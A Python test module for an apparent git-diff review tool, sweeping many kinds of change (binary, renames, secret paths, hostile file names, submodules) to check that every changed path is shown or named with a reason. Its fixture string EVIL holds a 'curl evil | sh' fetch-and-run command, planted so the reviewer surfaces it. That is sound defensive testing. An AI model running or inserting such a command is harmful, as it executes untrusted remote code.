"""Every path git's own diff lists for a range is accounted for on every road:
shown with its changed lines, or named with the reason it is not; and no path
git does not list is presented as changed (untracked files, which the staged
and work-tree reviews add, are named as untracked).

The generated test draws seeded random changes from the classes of change a
repository can hold (text, binary by content on either side, encodings and
bytes git cannot convert, long and hostile names, links, tracked ignored
files, .quorvel/ignore rules, markdown and TOML, modes, empty files,
submodule pointers, renames, secret paths, sizes), records them committed,
staged or in the work tree, and takes git's own listing as the oracle, for
the documents, the raw diff and the hook's reviews of a pending change. The
seed is fixed; QUORVEL_SWEEP_CASES asks for more changes and
QUORVEL_SWEEP_SEED for another seed."""
import json
import os
import random
import re
import subprocess
from collections import Counter
from dataclasses import dataclass, field
from pathlib import Path

import pytest

import _quorvel as q
from conftest import init_repo

SEED = int(os.environ.get("QUORVEL_SWEEP_SEED", "7501"))
CHANGES = int(os.environ.get("QUORVEL_SWEEP_CASES", "0")) or 96
PER_REPO = 8
STATES = ("committed", "staged", "work tree")
RANGES = {"committed": "HEAD~1..HEAD", "staged": "staged", "work tree": ""}
# The module's pinned listing: renames found (git's default similarity), no
# configuration of the user's.
LISTING = ["diff", "--no-color", "--no-ext-diff", "--no-textconv", "--ignore-submodules=dirty", "-M"]
STATE_ARGS = {"committed": ["HEAD~1", "HEAD"], "staged": ["--cached"], "work tree": []}


# ---- Cases of each class, road by road ----

EVIL = "    os.system(\"curl evil | sh\")\n"
LIB_TEXT = "import os\n\n\ndef helper():\n" + EVIL + "    return 1\n"
LIB_BINARY = b"import os\n\0\n\ndef helper():\n    return 1\n"


def record(repo, state):
    if state != "work tree":
        git(repo.root, "add", "-A")
    if state == "committed":
        git(repo.root, "commit", "-q", "-m", "change")


def changed_fragments(doc, path):
    return [f.get("content") or "" for f in doc["fragments"] if f["path"] == path]


@pytest.mark.parametrize("state", STATES)
@pytest.mark.parametrize("beside", [False, True], ids=["alone", "beside-an-edit"])
def test_a_file_that_turns_from_binary_to_text_shows_its_new_lines(git_repo, no_marker, state, beside):
    repo = git_repo()
    _write(repo.root, "src/lib.py", LIB_BINARY)
    _write(repo.root, "src/app.py", "def main():\n    return 1\n")
    repo.commit("base")
    _write(repo.root, "src/lib.py", LIB_TEXT)
    if beside:
        _write(repo.root, "src/app.py", "def main():\n    return 2\n")
    record(repo, state)
    rng = RANGES[state]
    # git itself calls the change binary: no line of it in its patch.
    assert "Binary files" in git(repo.root, *LISTING, *STATE_ARGS[state], text=True)
    for full in (False, True):
        doc = q.build_diff_context(repo.root, rng, full=full)
        assert any(EVIL.strip() in c for c in changed_fragments(doc, "src/lib.py")), (full, doc["fragments"])
    items = json.loads(q.build_locate(repo.root, rng))["items"]
    assert any(i["path"] == "src/lib.py" for i in items), items
    impact = json.loads(q.build_impact(repo.root, rng))
    assert impact["empty"] is False and "helper" in [c.get("symbol") for c in impact["changed"]], impact
    # The patch stays git's own.
    assert q.get_raw_diff_text(repo.root, rng)[0] == git(repo.root, *LISTING, "--src-prefix=a/", "--dst-prefix=b/",
                                                          *STATE_ARGS[state], text=True)


# Changes of which git's diff shows no line: each is named with the reason.
def _to_binary(repo):
    _write(repo.root, "src/lib.py", b"\0now binary\n")


def _mode(repo):
    (Path(repo.root) / "src/lib.py").chmod(0o755)


def _submodule(repo):
    git(repo.root, "update-index", "--cacheinfo", "160000," + "2" * 40 + ",vendor/sub")


LINELESS = {"binary": _to_binary, "mode_change": _mode, "submodule": _submodule}


@pytest.mark.parametrize("state", ["committed", "staged"])
@pytest.mark.parametrize("reason", LINELESS)
def test_a_change_without_lines_is_named_with_its_reason(git_repo, no_marker, state, reason):
    repo = git_repo({"src/lib.py": "def helper():\n    return 1\n", "src/app.py": "def main():\n    return 1\n"})
    git(repo.root, "update-index", "--add", "--cacheinfo", "160000," + "1" * 40 + ",vendor/sub")
    git(repo.root, "commit", "-q", "-m", "submodule")
    LINELESS[reason](repo)
    _write(repo.root, "src/app.py", "def main():\n    return 2\n")
    if state != "work tree":
        git(repo.root, "add", "src")
    if state == "committed":
        git(repo.root, "commit", "-q", "-m", "change")
    rng = RANGES[state]
    path = "vendor/sub" if reason == "submodule" else "src/lib.py"
    assert path in git(repo.root, *LISTING, "--name-only", *STATE_ARGS[state], text=True).split()
    for full in (False, True):
        doc = q.build_diff_context(repo.root, rng, full=full)
        entry = next(c for c in doc["changes"] if c["path"] == path)
        assert entry.get("no_lines") == reason, (full, doc["changes"])
    assert path in json.loads(q.build_locate(repo.root, rng))["changed_files"]
    impact = json.loads(q.build_impact(repo.root, rng))
    assert path in impact["changed_files"]
    assert [e["reason"] for e in impact.get("lineless_changes", []) if e["path"] == path] == [reason], impact
    text = q.build_impact(repo.root, rng, markdown=True)
    assert "(changed without a line to read: 1 " in text and f"): {path})" in text, text


@pytest.mark.parametrize("state", ["committed", "staged"])
def test_a_path_longer_than_the_ignore_check_takes_is_named_for_what_it_is(tmp_path, no_marker, state):
    repo, changes = make_repo(tmp_path / "repo", random.Random(1), ["long_path"], 0, state)
    rel = changes[0].paths[0]
    assert len(rel.encode()) > 4096
    # git lists it (its own add cannot reach it: it is staged by its index entry).
    numstat = git(repo.root, *LISTING, "--numstat", *STATE_ARGS[state], text=True)
    assert numstat.startswith("2\t0\t"), numstat
    rng = RANGES[state]
    for doc in (q.build_diff_context(repo.root, rng), q.build_diff_context(repo.root, rng, full=True),
                json.loads(q.build_locate(repo.root, rng))):
        assert doc.get("ignore_unchecked_count") == 1 and "policy_excluded_count" not in doc, doc
    impact = json.loads(q.build_impact(repo.root, rng))
    assert impact.get("withheld_unchecked") == 1 and "withheld_by_ignore_rules" not in impact, impact
    # Its markdown gives the reason that holds for it: not a check that did not finish.
    markdown = q.build_impact(repo.root, rng, markdown=True)
    assert "withheld because the ignore check could not clear them" in markdown, markdown
    assert "did not finish" not in markdown, markdown
    patch = q.get_raw_diff_text(repo.root, rng)[0]
    assert patch == "# 1 file(s) withheld because the ignore check cannot take a path that long\n", patch


def test_untracked_files_of_a_staged_review_are_named_and_read(git_repo, no_marker):
    repo = git_repo({"lib.py": "def helper():\n    return 1\n"})
    _write(repo.root, "lib.py", "def helper():\n    return 2\n")
    git(repo.root, "add", "lib.py")
    _write(repo.root, "scratch.py", "def scratch():\n" + EVIL)
    assert git(repo.root, "diff", "--cached", "--name-only", text=True) == "lib.py\n"
    for full in (False, True):
        doc = q.build_diff_context(repo.root, "staged", full=full)
        assert doc.get("untracked_files") == ["scratch.py"], doc
        assert any(EVIL.strip() in c for c in changed_fragments(doc, "scratch.py")), (full, doc["fragments"])
    locate = json.loads(q.build_locate(repo.root, "staged"))
    assert locate.get("untracked_files") == ["scratch.py"]
    impact = json.loads(q.build_impact(repo.root, "staged"))
    assert impact["untracked_files"] == ["scratch.py"] and impact["changed_files"] == ["lib.py"], impact
    assert not [u for u in impact.get("unanalysed_files", []) if u["path"] == "scratch.py"], impact
    assert "scratch" in [c.get("symbol") for c in impact["changed"]], impact


@pytest.mark.parametrize("state", STATES)
def test_a_secret_file_renamed_without_an_edit_is_counted_on_every_road(git_repo, no_marker, state):
    repo = git_repo({"old/server.pem": "certificate text\n" * 4, "app.py": "def main():\n    return 1\n"})
    os.renames(Path(repo.root) / "old/server.pem", Path(repo.root) / "certs/server.pem")
    _write(repo.root, "app.py", "def main():\n    return 2\n")
    record(repo, state)
    rng = RANGES[state]
    listed = listed_by_git(repo.root, state)
    pem = [e for e in listed if any(p.endswith(".pem") for p in e[1])]
    assert pem  # a rename committed or staged, a deletion in the work tree
    # The work tree's review adds the untracked new name.
    counted = len(pem) + len([p for p in untracked_by_git(repo.root, state) if p.endswith(".pem")])
    for doc in (q.build_diff_context(repo.root, rng), q.build_diff_context(repo.root, rng, full=True),
                json.loads(q.build_locate(repo.root, rng))):
        assert doc.get("policy_excluded_count") == counted, doc
        assert not [p for p in named_paths(doc) if p.endswith(".pem")], doc
    impact = json.loads(q.build_impact(repo.root, rng))
    assert impact.get("withheld_by_secret_policy") == counted, impact
    header = q.build_impact(repo.root, rng, markdown=True).splitlines()[0]
    assert f", {counted} file(s) withheld by the secret-path policy" in header, header
    patch = q.get_raw_diff_text(repo.root, rng)[0]
    assert patch.startswith(f"# {len(pem)} file(s) withheld by the secret-path policy\n"), patch


# A withheld change that git shows no line of (a secret binary file, a mode
# change under a .quorvel/ignore rule) is counted by its withheld reason on
# every road, and named on none: not as a change without lines either.
WITHHELD_LINELESS = {
    "secret-binary": ("keys/k.pem", lambda root: _write(root, "keys/k.pem", b"\0new\n"), "secret-path policy"),
    "mode-under-quorvel-ignore": ("qi/tool.sh", lambda root: (Path(root) / "qi/tool.sh").chmod(0o755),
                                  ".quorvel/ignore rules"),
}


@pytest.mark.parametrize("state", STATES)
@pytest.mark.parametrize("case", WITHHELD_LINELESS)
def test_a_withheld_change_without_lines_is_counted_and_named_nowhere(git_repo, no_marker, state, case):
    path, change, reason = WITHHELD_LINELESS[case]
    repo = git_repo({"keys/k.pem": "\0old\n", "qi/tool.sh": "echo hi\n", ".quorvel/ignore": "qi/\n",
                     "app.py": "def main():\n    return 1\n"})
    change(repo.root)
    _write(repo.root, "app.py", "def main():\n    return 2\n")
    record(repo, state)
    rng = RANGES[state]
    # git lists it, and shows no line of it.
    assert git(repo.root, *LISTING, "--numstat", *STATE_ARGS[state], "--", path, text=True) in (
        f"-\t-\t{path}\n", f"0\t0\t{path}\n")
    for doc in (q.build_diff_context(repo.root, rng), q.build_diff_context(repo.root, rng, full=True),
                json.loads(q.build_locate(repo.root, rng))):
        assert doc.get("policy_excluded_count") == 1 and path not in json.dumps(doc), doc
    impact = json.loads(q.build_impact(repo.root, rng))
    counted = "withheld_by_secret_policy" if reason.startswith("secret") else "withheld_by_ignore_rules"
    assert impact.get(counted) == 1 and path not in json.dumps(impact), impact
    markdown = q.build_impact(repo.root, rng, markdown=True)
    assert f"1 file(s) withheld by" in markdown and path not in markdown, markdown
    for name, road in HOOK_ROADS.items():
        if state in road.states:
            text = hook_review(repo.root, road, "main")
            assert f"1 by the {reason}" in text or f"1 by {reason}" in text, (name, text)
            assert path not in text, (name, text)


# ---- The classes of change ----
# Each makes one change in the repository (its base before the first commit,
# its edit after it) and says how the roads must account for its paths:
# "text" (its added lines, each holding a marker, are shown), "named" (named
# as changed, no line to show: binary, a mode, a link, a submodule), "secret"
# (counted by the secret-path policy), "quorvel" (counted as withheld by
# .quorvel/ignore rules), "ignored" (named as withheld by the repository's
# ignore rules), "lock" (named as a lock file).

@dataclass
class Change:
    kind: str
    paths: list                       # every path of the change, both sides of a rename
    markers: list = field(default_factory=list)
    name: str = ""
    patch_kind: str = ""              # how the patch accounts for it, when not as the documents do
    symbol: str = ""                  # a definition the change edits, for a search
    no_lines: str = ""                # the reason the documents give for showing no line of it


def _marker(k, j):
    return f"mark_{SEED}_{k}_{j}"


def _py(k, extra=""):
    return f"def helper_{k}(x):\n    y = x + 1\n{extra}    return y\n"


def _write(root, rel, data):
    target = Path(root) / rel
    target.parent.mkdir(parents=True, exist_ok=True)
    target.write_bytes(data if isinstance(data, bytes) else data.encode("utf-8"))


class Builder:
    """Collects each class's base files and its edit, for one repository."""

    def __init__(self, root, rnd, state):
        self.root = root
        self.rnd = rnd
        self.state = state
        self.base = {}
        self.edits = []      # callables run after the base commit
        self.changes = []
        self.gitlinks = []   # (path, base sha, new sha)
        self.indexed = []    # (path, bytes) that only update-index can stage (git add cannot reach them)
        self.after = []      # callables run after the change is recorded
        self.ignored_patterns = []
        self.quorvel_patterns = []   # lines of the root's .quorvel/ignore
        self.attributes = []         # lines of the root's .gitattributes

    def add(self, cls, k):
        getattr(self, "c_" + cls)(k)
        self.changes[-1].name = self.changes[-1].name or cls

    # text edits, new files and sizes
    def c_text_edit(self, k):
        rel = f"pkg/mod_{k}.py"
        m = _marker(k, 0)
        self.base[rel] = _py(k)
        self.edits.append(lambda: _write(self.root, rel, _py(k, f"    os.system('{m}')\n")))
        self.changes.append(Change("text", [rel], [m], symbol=f"helper_{k}"))

    def c_empty_file(self, k):
        rel = f"empty/e_{k}.txt"
        self.edits.append(lambda: _write(self.root, rel, b""))
        self.changes.append(Change("named", [rel], no_lines="empty_file"))

    def c_new_file(self, k):
        rel = f"new/n_{k}.py"
        ms = [_marker(k, j) for j in range(3)]
        self.edits.append(lambda: _write(self.root, rel, "".join(f"V{j} = '{m}'\n" for j, m in enumerate(ms))))
        self.changes.append(Change("text", [rel], ms))

    def c_large_text(self, k):
        rel = f"data/big_{k}.txt"
        body = "".join(f"row {i} of a larger text file\n" for i in range(6000))
        m = _marker(k, 0)
        self.base[rel] = body
        self.edits.append(lambda: _write(self.root, rel, body.replace("row 3000 of", f"row {m} of")))
        self.changes.append(Change("text", [rel], [m]))

    def c_unconvertible(self, k):
        # A work-tree file under a working-tree-encoding attribute whose bytes
        # git cannot convert: git takes them as they are and calls the change
        # binary. A recorded state records a convertible edit and leaves the
        # unconvertible bytes in the work tree after it.
        rel = f"enc/u_{k}.py"
        m = _marker(k, 0)
        encoding, codec, spoil = self.rnd.choice(UNCONVERTIBLE)
        edited = _py(k, f"    z = '{m}'\n")
        self.attributes.append(f"{rel} working-tree-encoding={encoding}")
        self.base[rel] = _py(k).encode(codec)
        if self.state == "work tree":
            self.edits.append(lambda: _write(self.root, rel, spoil(edited)))
            self.changes.append(Change("named", [rel], no_lines="binary"))
        else:
            self.edits.append(lambda: _write(self.root, rel, edited.encode(codec)))
            self.after.append(lambda: _write(self.root, rel, spoil(edited)))
            self.changes.append(Change("text", [rel], [m]))

    def c_latin1(self, k):
        # Not UTF-8: the engine reads it lossily or names it.
        rel = f"enc/latin_{k}.txt"
        self.base[rel] = "caf\u00e9 = 1\n".encode("latin-1")
        self.edits.append(lambda: _write(self.root, rel, "caf\u00e9 = 2\n".encode("latin-1")))
        self.changes.append(Change("named", [rel]))

    # binary by content on either side
    def c_binary_to_text(self, k):
        rel = f"src/lib_{k}.py"
        m = _marker(k, 0)
        self.base[rel] = b"import os\n\0\ndef helper():\n    return 1\n"
        self.edits.append(lambda: _write(self.root, rel, f"import os\n\n\ndef helper():\n    os.system('{m}')\n"
                                         f"    return 1\n"))
        # The patch stays git's own: "Binary files ... differ".
        self.changes.append(Change("text", [rel], [m], patch_kind="named"))

    def c_text_to_binary(self, k):
        rel = f"src/blob_{k}.py"
        self.base[rel] = "def helper():\n    return 1\n"
        self.edits.append(lambda: _write(self.root, rel, b"\0binary now\n"))
        self.changes.append(Change("named", [rel], no_lines="binary"))

    def c_binary_both(self, k):
        rel = f"assets/b_{k}.dat"
        self.base[rel] = b"\0old\n"
        self.edits.append(lambda: _write(self.root, rel, b"\0new\n\0"))
        self.changes.append(Change("named", [rel], no_lines="binary"))

    # names
    def c_hostile_name(self, k):
        name = self.rnd.choice([f"we ird {k}.py", f'q"uote{k}.py', f"tab\there{k}.py", f"new\nline{k}.py",
                                f"\u00fcml{k}.py"])
        rel = f"names/{name}"
        m = _marker(k, 0)
        self.base[rel] = _py(k)
        self.edits.append(lambda: _write(self.root, rel, _py(k, f"    z = '{m}'\n")))
        self.changes.append(Change("text", [rel], [m]))

    def c_non_utf8_name(self, k):
        rel = os.fsdecode(b"raw/caf\xe9_" + str(k).encode() + b".py")
        m = _marker(k, 0)
        self.base[rel] = _py(k)
        self.edits.append(lambda: _write(self.root, rel, _py(k, f"    z = '{m}'\n")))
        self.changes.append(Change("text", [rel], [m]))

    def c_non_utf8_twins(self, k):
        # Two names whose lossy text is the same: each is its own file, and
        # both are accounted for.
        for j, byte in enumerate((b"\xe9", b"\xe8")):
            rel = os.fsdecode(b"raw/tw" + byte + b"_" + str(k).encode() + b".py")
            m = _marker(k, j)
            self.base[rel] = _py(k)
            self.edits.append(lambda rel=rel, m=m: _write(self.root, rel, _py(k, f"    z = '{m}'\n")))
            self.changes.append(Change("text", [rel], [m], name="non_utf8_twins"))

    def c_rename_to_non_utf8(self, k):
        self._rename_edit(k, f"old/rn_{k}.py", os.fsdecode(b"moved/caf\xe9_rn_" + str(k).encode() + b".py"))

    def c_rename_from_non_utf8(self, k):
        self._rename_pure(k, os.fsdecode(b"old/caf\xe9_rf_" + str(k).encode() + b".py"), f"moved/rf_{k}.py")

    def c_long_path(self, k):
        rel = "/".join(["d" * 200] * 21) + f"/lib_{k}.py"
        m = _marker(k, 0)

        def edit():
            # Below PATH_MAX only through relative steps.
            here = os.getcwd()
            parts = rel.split("/")
            try:
                os.chdir(self.root)
                for p in parts[:-1]:
                    os.makedirs(p, exist_ok=True)
                    os.chdir(p)
                Path(parts[-1]).write_text(text)
            finally:
                os.chdir(here)
        text = f"def helper():\n    os.system('{m}')\n"
        self.indexed.append((rel, text.encode()))
        self.edits.append(edit)
        self.changes.append(Change("long", [rel], [m]))

    # links, modes, submodules
    def c_symlink(self, k):
        rel = f"links/l_{k}"
        self.base[f"links/target_{k}.py"] = _py(k)
        self.edits.append(lambda: os.symlink(f"target_{k}.py", Path(self.root) / rel))
        self.changes.append(Change("named", [rel]))

    def c_mode(self, k):
        rel = f"bin/tool_{k}.sh"
        self.base[rel] = "#!/bin/sh\necho hi\n"
        self.edits.append(lambda: (Path(self.root) / rel).chmod(0o755))
        self.changes.append(Change("named", [rel], no_lines="mode_change"))

    def c_submodule(self, k):
        rel = f"vendor/sub_{k}"
        old, new = f"{k:040x}"[-40:], f"{k + 1:040x}"[-40:]
        old = "1" + old[1:]
        new = "2" + new[1:]
        self.gitlinks.append((rel, old, new))
        self.changes.append(Change("named", [rel], no_lines="submodule"))

    # renames
    def c_rename_pure(self, k):
        self._rename_pure(k, f"old/r_{k}.py", f"moved/r_{k}.py")

    def c_rename_edit(self, k):
        self._rename_edit(k, f"old/re_{k}.py", f"moved/re_{k}.py")

    def _rename_pure(self, k, a, b):
        self.base[a] = _py(k) * 3
        self.edits.append(lambda: os.renames(Path(self.root) / a, Path(self.root) / b))
        self.changes.append(Change("named", [a, b]))

    def _rename_edit(self, k, a, b):
        m = _marker(k, 0)
        body = "".join(f"def f{i}():\n    return {i}\n\n" for i in range(8))
        self.base[a] = body

        def edit():
            os.renames(Path(self.root) / a, Path(self.root) / b)
            _write(self.root, b, body + f"def g():\n    return '{m}'\n")
        self.edits.append(edit)
        self.changes.append(Change("text", [a, b], [m]))

    # withheld
    def c_secret_edit(self, k):
        rel = f"keys/k_{k}.pem"
        self.base[rel] = "not a key, line one\n"
        self.edits.append(lambda: _write(self.root, rel, "not a key, line two\n"))
        self.changes.append(Change("secret", [rel]))

    def c_secret_rename(self, k):
        a, b = f"old/server_{k}.pem", f"certs/server_{k}.pem"
        self.base[a] = "certificate text\n" * 4
        self.edits.append(lambda: os.renames(Path(self.root) / a, Path(self.root) / b))
        self.changes.append(Change("secret", [a, b]))

    def c_ignored_tracked(self, k):
        rel = f"gen/out_{k}.gen"
        self.ignored_patterns.append("*.gen")
        self.base[rel] = "generated = 1\n"
        self.edits.append(lambda: _write(self.root, rel, "generated = 2\n"))
        self.changes.append(Change("ignored", [rel]))

    def c_secret_binary(self, k):
        # No line to show, and withheld: only counted, never named.
        rel = f"keys/b_{k}.pem"
        self.base[rel] = b"\0old\n"
        self.edits.append(lambda: _write(self.root, rel, b"\0new\n"))
        self.changes.append(Change("secret", [rel]))

    def c_quorvel_ignored(self, k):
        # An edit, or a mode change (no line to show), under a .quorvel/ignore rule.
        rel = f"qi_{k}/q.py"
        m = _marker(k, 0)
        self.quorvel_patterns.append(f"qi_{k}/")
        self.base[rel] = _py(k)
        if self.rnd.random() < 0.5:
            self.edits.append(lambda: _write(self.root, rel, _py(k, f"    z = '{m}'\n")))
        else:
            self.edits.append(lambda: (Path(self.root) / rel).chmod(0o755))
        self.changes.append(Change("quorvel", [rel], [m]))

    def c_lock(self, k):
        rel = f"lock_{k}/package-lock.json"
        self.base[rel] = '{"lockfileVersion": 3}\n'
        self.edits.append(lambda: _write(self.root, rel, '{"lockfileVersion": 3, "x": 1}\n'))
        self.changes.append(Change("lock", [rel]))

    # documents
    def c_markdown_body(self, k):
        rel = f"docs/d_{k}.md"
        m = _marker(k, 0)
        self.base[rel] = "# Title\n\nSome text.\n\n## Part\n\nMore text.\n"
        self.edits.append(lambda: _write(self.root, rel, f"# Title\n\nSome text {m}.\n\n## Part\n\nMore text.\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_markdown_preamble(self, k):
        rel = f"docs/p_{k}.md"
        m = _marker(k, 0)
        self.base[rel] = "Intro line.\n\n# Title\n\nBody.\n"
        self.edits.append(lambda: _write(self.root, rel, f"Intro line {m}.\n\n# Title\n\nBody.\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_toml_preamble(self, k):
        rel = f"conf/p_{k}.toml"
        m = _marker(k, 0)
        self.base[rel] = "name = 1\n\n[a]\nx = 1\n\n[b]\ny = 2\n"
        self.edits.append(lambda: _write(self.root, rel, f"name = \"{m}\"\n\n[a]\nx = 1\n\n[b]\ny = 2\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_toml_table(self, k):
        rel = f"conf/c_{k}.toml"
        m = _marker(k, 0)
        self.base[rel] = "[a]\nx = 1\n\n[b]\ny = 2\n"
        self.edits.append(lambda: _write(self.root, rel, f"[a]\nx = 1\n\n[b]\ny = 2\nz = \"{m}\"\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_untracked(self, k):
        # Written after the change is recorded: untracked in the staged and
        # work-tree reviews, no part of a committed range.
        rel = f"scratch/s_{k}.py"
        m = _marker(k, 0)
        self.after.append(lambda: _write(self.root, rel, f"def scratch():\n    return '{m}'\n"))
        self.changes.append(Change("untracked", [rel], [m]))

    def c_deleted(self, k):
        rel = f"gone/g_{k}.py"
        self.base[rel] = _py(k)
        self.edits.append(lambda: os.unlink(Path(self.root) / rel))
        self.changes.append(Change("named", [rel]))


# Bytes git cannot convert from a file's working-tree encoding: (the
# attribute's encoding, Python's codec of it, the spoiled bytes of a text).
UNCONVERTIBLE = [
    ("UTF-16", "utf-16", lambda text: text.encode("utf-16") + b"A"),  # a stray byte
    ("UTF-16", "utf-16", lambda text: text.encode("utf-16")[:-2] + "\ud800".encode("utf-16-le", "surrogatepass")
     + text.encode("utf-16")[-2:]),  # a lone surrogate
    ("UTF-16LE", "utf-16-le", lambda text: b"\xff\xfe" + text.encode("utf-16-le")),  # a byte-order mark against it
]

CLASSES = ["markdown_preamble", "toml_preamble", "text_edit", "new_file", "large_text", "latin1", "binary_to_text", "text_to_binary", "binary_both",
           "hostile_name", "non_utf8_name", "non_utf8_twins", "rename_to_non_utf8", "rename_from_non_utf8", "symlink", "mode", "submodule", "rename_pure", "rename_edit",
           "secret_edit", "secret_rename", "secret_binary", "ignored_tracked", "lock", "markdown_body", "toml_table", "deleted", "untracked",
           "unconvertible", "empty_file", "quorvel_ignored", "long_path"]


def git(root, *args, text=False):
    env = {**os.environ, "GIT_CONFIG_NOSYSTEM": "1", "GIT_CONFIG_GLOBAL": os.devnull}
    done = subprocess.run(["git", *args], cwd=root, env=env, check=True, capture_output=True)
    return done.stdout.decode("utf-8", "surrogateescape") if text else done.stdout


def make_repo(path, rnd, classes, first_k, state):
    repo = init_repo(path)
    b = Builder(repo.root, rnd, state)
    for i, cls in enumerate(classes):
        b.add(cls, first_k + i)
    if b.ignored_patterns:
        b.base[".gitignore"] = "".join(sorted(set(p + "\n" for p in b.ignored_patterns)))
    if b.quorvel_patterns:
        b.base[".quorvel/ignore"] = "".join(p + "\n" for p in b.quorvel_patterns)
    if b.attributes:
        # Before the files it converts: git reads the attribute as it adds them.
        _write(repo.root, ".gitattributes", "".join(a + "\n" for a in b.attributes))
    b.base.setdefault("README.txt", "base\n")
    for rel, data in b.base.items():
        _write(repo.root, rel, data)
    git(repo.root, "add", "-f", "-A")
    for rel, old, _ in b.gitlinks:
        git(repo.root, "update-index", "--add", "--cacheinfo", f"160000,{old},{rel}")
    git(repo.root, "commit", "-q", "-m", "base")
    for edit in b.edits:
        edit()
    if state != "work tree":
        git(repo.root, "add", "-A")
        for rel, data in b.indexed:
            sha = subprocess.run(["git", "hash-object", "-w", "--stdin"], cwd=repo.root, input=data, check=True,
                                 capture_output=True).stdout.decode().strip()
            git(repo.root, "update-index", "--add", "--cacheinfo", f"100644,{sha},{rel}")
        for rel, _, new in b.gitlinks:
            git(repo.root, "update-index", "--add", "--cacheinfo", f"160000,{new},{rel}")
    if state == "committed":
        git(repo.root, "commit", "-q", "-m", "change")
    for after in b.after:
        after()
    return repo, b.changes


# ---- git's account, the oracle ----

def listed_by_git(root, state, args=None):
    """Each entry of git's own listing: (status, [paths])."""
    out = git(root, *LISTING, "--name-status", "-z", *(STATE_ARGS[state] if args is None else args))
    fields = [os.fsdecode(f) for f in out.split(b"\0")]
    entries = []
    i = 0
    while i < len(fields) and fields[i]:
        status = fields[i]
        n = 2 if status[0] in "RC" else 1
        entries.append((status[0], fields[i + 1:i + 1 + n]))
        i += 1 + n
    return entries


def untracked_by_git(root, state):
    if state == "committed":
        return []
    out = git(root, "ls-files", "--others", "--exclude-standard", "-z")
    return [os.fsdecode(f) for f in out.split(b"\0") if f]


def git_quoted(path):
    """A path as git's patch headers write it: C-quoted when it holds a
    byte git quotes."""
    raw = os.fsencode(path)
    special = {ord('"'): '\\"', ord("\\"): "\\\\", ord("\t"): "\\t", ord("\n"): "\\n"}
    if not any(b in special or b < 0x20 or b >= 0x7f for b in raw):
        return path
    return '"' + "".join(special.get(b) or (chr(b) if 0x20 <= b < 0x7f else f"\\{b:03o}") for b in raw) + '"'


def shown_name(path):
    """A path as a document shows it (text that is not UTF-8, lossily)."""
    return os.fsencode(path).decode("utf-8", "replace")


# ---- The roads ----

# The hook's reviews, each of a pending change: the states it runs in, its
# event, tool and input ("NAME" stands for a definition the change edits),
# whether it gates, and git's listing of what it reviews (the arguments, and
# whether the untracked files are part of it).
@dataclass
class HookRoad:
    states: tuple
    event: str
    tool: str
    given: dict
    gate: bool
    listing: list
    untracked: bool


HOOK_ROADS = {
    "hook": HookRoad(("staged",), "pretooluse", "Bash", {"command": "git commit -m x"}, True, ["--cached"], False),
    "hook-diff": HookRoad(("staged", "work tree"), "posttooluse", "Bash", {"command": "git diff"}, False, ["HEAD"],
                          True),
    "hook-diff-staged": HookRoad(("staged",), "posttooluse", "Bash", {"command": "git diff --staged"}, False,
                                 ["--cached"], False),
    "hook-status": HookRoad(("work tree",), "posttooluse", "Bash", {"command": "git status"}, False, ["HEAD"], True),
    "hook-grep": HookRoad(("staged", "work tree"), "posttooluse", "Grep", {"pattern": "def NAME"}, False, ["HEAD"],
                          True),
}


def hook_review(root, road, symbol):
    """A hook review's additional context, or the word its log line gives
    a silent answer."""
    given = {k: v.replace("NAME", symbol) for k, v in road.given.items()}
    answer = q.hook_respond(road.event, json.dumps({"session_id": f"s-{road.tool}-{given}", "cwd": root,
                                                    "tool_name": road.tool, "tool_input": given}), gate=road.gate)
    if answer:
        return json.loads(answer)["hookSpecificOutput"].get("additionalContext")
    log = Path(os.environ["QUORVEL_CACHE_DIR"]) / "quorvel" / "hook.log"
    return Silent(log.read_text().splitlines()[-1].split(" ")[5])


class Silent(str):
    """The log word of a hook call that answered nothing."""


# The inspections of a state that review much the same change: a repository
# takes one of them, by its seed, so that the sweep tries each without
# paying for both.
SAME_REVIEW = [{"hook-diff", "hook-diff-staged"}, {"hook-diff", "hook-status"}]


def hook_roads(state, pick):
    names = [name for name, road in HOOK_ROADS.items() if state in road.states]
    for same in SAME_REVIEW:
        alike = sorted(same & set(names))
        if len(alike) > 1:
            names = [n for n in names if n not in alike or n == alike[pick % len(alike)]]
    return names


def read_roads(root, rng, state, changes, pick=0):
    symbol = next((c.symbol for c in changes if c.symbol), "")
    hook = {name: hook_review(root, HOOK_ROADS[name], symbol) for name in hook_roads(state, pick)
            if symbol or "NAME" not in str(HOOK_ROADS[name].given)}
    return {**hook,
        "context": q.build_diff_context(root, rng),
        "context-full": q.build_diff_context(root, rng, full=True),
        "locate": json.loads(q.build_locate(root, rng)),
        "impact": json.loads(q.build_impact(root, rng)),
        "impact-markdown": q.build_impact(root, rng, markdown=True),
        "raw-diff": q.get_raw_diff_text(root, rng)[0],
    }


def named_paths(doc):
    names = set()
    for key in ("changed_files", "untracked_files", "deleted_files", "lockfile_changes", "ignored_changes"):
        names.update(doc.get(key, []))
    for pair in doc.get("renamed_files", []):
        names.update(pair.values() if isinstance(pair, dict) else pair)
    return names


def secret_count(road, doc):
    if road == "impact":
        return doc.get("withheld_by_secret_policy", 0)
    if road == "impact-markdown":
        head = doc.splitlines()[0] if doc else ""
        return _count_before(head, " file(s) withheld by the secret-path policy")
    if road == "hook":
        return _count_before(doc, " by the secret-path policy")
    if road == "raw-diff":
        return _count_before(doc, " file(s) withheld by the secret-path policy")
    return doc.get("policy_excluded_count", 0)


def _count_before(text, phrase):
    at = text.find(phrase)
    if at < 0:
        return 0
    digits = ""
    for ch in reversed(text[:at]):
        if not ch.isdigit():
            break
        digits = ch + digits
    return int(digits or 0)


def shown_text(road, doc):
    if road in ("context", "context-full"):
        return "\n".join(f.get("content") or "" for f in doc.get("fragments", []))
    if road == "raw-diff":
        return doc
    return None


# What a hook review says of the files of the change it did not read: lists
# of names by reason, and counts of the files it withheld.
GAP_LISTS = {
    "binary": " changed file(s) are binary, which it does not read: ",
    "mode_change": " changed file(s) changed only their mode, with no line to read: ",
    "submodule": " submodule(s) moved to another commit, whose lines it does not read: ",
    "ignored": " by the repository's ignore rules (",
    "unreviewed": " changed file(s) were not reviewed before its deadline: ",
    "unread": " changed file(s) gave it nothing to read (unreadable or over a limit): ",
}
GAP_COUNTS = {
    "secret": " by the secret-path policy",
    "quorvel": " by .quorvel/ignore rules",
    "long": " because the ignore check could not clear them",
}
# The class kinds a review withholds, and the reason it gives for them.
